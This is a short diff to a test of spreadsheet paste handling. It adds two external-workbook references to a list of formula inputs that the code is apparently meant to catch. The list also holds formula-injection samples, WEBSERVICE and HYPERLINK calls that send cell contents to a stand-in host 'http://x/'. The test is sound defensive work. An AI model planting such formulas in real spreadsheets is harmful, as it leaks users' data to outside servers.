@@ -527,6 +527,8 @@ test('a pasted line is a formula, also with its line end, unless it reaches outs
   for (const text of [
     '=WEBSERVICE("http://x/"&A1)',
     "='C:\\[Lương.xlsx]T1'!B2\n",
+    "='http://x/[a.xlsx]b''c'!B2",
+    "='http://x/a.xlsx'!Total",
     '=HYPERLINK("http://x/"&A1;"50")',
     '=A1&\rWEBSERVICE("http://x/")',
     '=A1*2\n=A1*3',
